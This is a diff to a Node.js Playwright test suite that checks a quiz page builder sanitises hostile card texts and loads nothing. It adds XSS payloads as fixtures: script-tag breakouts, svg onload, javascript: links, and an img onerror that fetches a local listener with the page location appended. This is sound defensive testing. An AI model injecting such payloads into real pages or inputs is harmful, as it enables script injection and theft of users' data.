@@ -2,11 +2,12 @@
 import { after, before, describe, test } from 'node:test';
 import assert from 'node:assert/strict';
 import { execFileSync } from 'node:child_process';
+import { createServer } from 'node:http';
 import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import path from 'node:path';
 import { pathToFileURL } from 'node:url';
-import { chromium } from 'playwright-core';
+import { launchChromium } from './launch_chromium.mjs';
 
 const maker = process.env.BROWSER_PAGE_MAKER;
 const dataFolder = process.env.BROWSER_PAGE_DATA;
@@ -18,12 +19,7 @@ let folder;
 before(async () => {
   assert.ok(maker && dataFolder, 'BROWSER_PAGE_MAKER and BROWSER_PAGE_DATA must be set');
   folder = mkdtempSync(path.join(tmpdir(), 'browser-page-'));
-  browser = await chromium.launch({
-    executablePath: '/usr/bin/chromium',
-    timeout: 60000,
-    args: ['--headless', '--no-sandbox', '--disable-gpu', '--disable-quic', '--no-first-run',
-      '--disable-background-networking', '--disable-component-update', '--disable-sync'],
-  });
+  browser = await launchChromium();
 });
 
 after(async () => {
@@ -40,8 +36,8 @@ function writeNumberedQuiz(count) {
   return quiz;
 }
 
-// Writes the page with the builder's writer and opens it; every dialog and script error
-// is recorded (and a dialog dismissed) so that a test can prove none happened.
+// Writes the page with the builder's writer and opens it; every dialog, script error and
+// request is recorded (and a dialog dismissed) so that a test can prove none happened.
 async function openPage(quiz, outputName) {
   execFileSync(maker, [quiz, folder, outputName]);
   const page = await browser.newPage();
@@ -52,8 +48,14 @@ async function openPage(quiz, outputName) {
     dialog.dismiss();
   });
   page.on('pageerror', (error) => errors.push(error.message));
-  await page.goto(pathToFileURL(path.join(folder, `${outputName}.html`)).href);
-  return { page, dialogs, errors };
+  // Every request but the page's own: the page must never load or send anything.
+  const url = pathToFileURL(path.join(folder, `${outputName}.html`)).href;
+  const requests = [];
+  page.on('request', (request) => {
+    if (request.url() !== url) requests.push(request.url());
+  });
+  await page.goto(url);
+  return { page, dialogs, errors, requests };
 }
 
 const view = (page) => page.evaluate(() => {
@@ -274,6 +276,17 @@ function cardsOf(quizFile, encoding) {
   return cards;
 }
 
+// A card text with markup as the page holds it: through the book's card sanitiser, which
+// keeps the inline elements and shows any other tag, and a bare '&' or '<', as typed.
+const sanitised = new Map([
+  ['</script><script>alert(1);window.pwned=1</script>',
+    '&lt;/script&gt;&lt;script&gt;alert(1);window.pwned=1&lt;/script&gt;'],
+  ['<!--<script>', '&lt;!--&lt;script&gt;'],
+  ['a & b', 'a &amp; b'],
+  ['x < y', 'x &lt; y'],
+]);
+const inPage = (text) => sanitised.get(text) ?? text;
+
 describe('hostile card texts', () => {
   test('stay inside their strings, show as text and run nothing', async () => {
     const quiz = path.join(dataFolder, 'hostile_3.sqa');
@@ -285,7 +298,7 @@ describe('hostile card texts', () => {
     const cards = cardsOf(quiz, 'utf-8');
     assert.equal(cards.length, 3);
     const strings = await page.evaluate(() => [strq, stra]);
-    assert.deepEqual(strings, [cards.map((c) => c[0]), cards.map((c) => c[1])]);
+    assert.deepEqual(strings, [cards.map((c) => inPage(c[0])), cards.map((c) => inPage(c[1]))]);
 
     // The texts without markup show exactly as stored, the backslashes and quotes included.
     assert.equal((await view(page)).q2, 'say "hi"');
@@ -296,7 +309,7 @@ describe('hostile card texts', () => {
     assert.deepEqual(await view(page), {
       status: status(1, 3),
       q1: 'ends in a backslash\\',
-      a1: 'alert(1);window.pwned=1', // markup reaches the page, but a script put there never runs
+      a1: '</script><script>alert(1);window.pwned=1</script>', // shown as typed
       q2: '\\";window.pwned=1;//',
     });
     await next(page);
@@ -315,7 +328,7 @@ describe('hostile card texts', () => {
     const cards = cardsOf(quiz, 'windows-1252');
     assert.equal(cards.length, 10);
     const strings = await page.evaluate(() => [strq, stra]);
-    assert.deepEqual(strings, [cards.map((c) => c[0]), cards.map((c) => c[1])]);
+    assert.deepEqual(strings, [cards.map((c) => inPage(c[0])), cards.map((c) => inPage(c[1]))]);
     // The body after the script is still there and works.
     assert.equal(await page.locator('input[type="button"]').count(), 8);
     await next(page);
@@ -325,6 +338,90 @@ describe('hostile card texts', () => {
     assert.equal(await page.locator('#a1 b').textContent(), 'gras');
     assert.deepEqual(dialogs, []);
     assert.deepEqual(errors, []);
+    await page.close();
+  });
+});
+
+describe('cards that would load or run something', () => {
+  // A listener that the cards aim at: it counts every request that reaches it.
+  let listener;
+  let hits = 0;
+  let server = '';
+  before(async () => {
+    listener = createServer((request, response) => {
+      hits += 1;
+      response.end();
+    });
+    await new Promise((resolve) => listener.listen(0, '127.0.0.1', resolve));
+    server = `http://127.0.0.1:${listener.address().port}`;
+  });
+  after(() => new Promise((resolve) => listener.close(resolve)));
+
+  // question, answer: what a quiz folder that someone else wrote may hold.
+  const cardsAimedAt = (server) => [
+    [`<img src=x onerror="fetch('${server}/'+document.location)">`, `<img src=${server}/i.png>`],
+    ['<script>alert(1)</script>', '<svg onload=alert(2)>'],
+    [`<iframe src="${server}/f"></iframe>`, `<link rel=stylesheet href=${server}/s.css>`],
+    [`<b onmouseover=alert(3) style="background:url(${server}/b)">bold</b>`,
+      '<a href="javascript:alert(4)">link</a>'],
+    [`<style>@import url(${server}/s.css);</style>`, `<object data=${server}/o></object>`],
+    [`<video src=${server}/v autoplay></video>`, '<body onload=alert(5)>'],
+    ['<ruby>\u6f22<rt>kan</rt></ruby>', '<ruby>x</ruby>'],
+  ];
+  const kept = new Set(['B', 'I', 'U', 'S', 'EM', 'STRONG', 'SMALL', 'MARK', 'SUP', 'SUB', 'BR',
+    'SPAN', 'RUBY', 'RT', 'RP']);
+
+  test('load nothing, open no dialog, show as typed, and the drill still steps', async () => {
+    const cards = cardsAimedAt(server);
+    // What a card shows: its kept elements as formatting, everything else as typed.
+    const shown = (text) => ({
+      [cards[3][0]]: 'bold',
+      [cards[6][0]]: '\u6f22kan',
+    }[text] ?? text);
+    let quiz = 'QAU Hostile\n\n';
+    for (const [question, answer] of cards) quiz += `${question}\n${answer}\n`;
+    const file = path.join(folder, 'loaders.sqa');
+    writeFileSync(file, quiz);
+    const { page, dialogs, errors, requests } = await openPage(file, 'loaders');
+    const fields = () => page.evaluate(() => ['q1', 'a1', 'q2'].map((id) => {
+      const elements = [...document.querySelectorAll(`#${id} *`)];
+      return { text: document.getElementById(id).textContent,
+        elements: elements.map((e) => e.tagName),
+        attributes: elements.reduce((n, e) => n + e.attributes.length, 0) };
+    }));
+    for (let p = 0; p <= cards.length; p++) {
+      const [q1, a1, q2] = await fields();
+      assert.equal(q2.text, p < cards.length ? shown(cards[p][0]) : NBSP, `next at ${p}`);
+      if (p > 0) {
+        assert.equal(q1.text, shown(cards[p - 1][0]), `question at ${p}`);
+        assert.equal(a1.text, shown(cards[p - 1][1]), `answer at ${p}`);
+      }
+      for (const field of [q1, a1, q2]) {
+        assert.ok(field.elements.every((name) => kept.has(name)), field.elements.join());
+        assert.equal(field.attributes, 0);
+      }
+      await page.locator('#q1').hover();
+      await next(page);
+    }
+    assert.equal((await view(page)).status, status(1, cards.length + 1));
+    await page.waitForTimeout(200);
+    assert.deepEqual(requests, []);
+    assert.equal(hits, 0);
+    assert.deepEqual(dialogs, []);
+    assert.deepEqual(errors, []);
+    await page.close();
+  });
+
+  // Chromium reports a request that the policy stops, but nothing reaches the listener.
+  test("the page's own policy blocks a load even if markup got through", async () => {
+    const { page } = await openPage(writeNumberedQuiz(1), 'policy');
+    const blocked = await page.evaluate((url) => new Promise((resolve) => {
+      document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective));
+      document.getElementById('q1').innerHTML = `<img src="${url}/p.png">`;
+    }), server);
+    assert.equal(blocked, 'img-src');
+    await page.waitForTimeout(200);
+    assert.equal(hits, 0);
     await page.close();
   });
 });
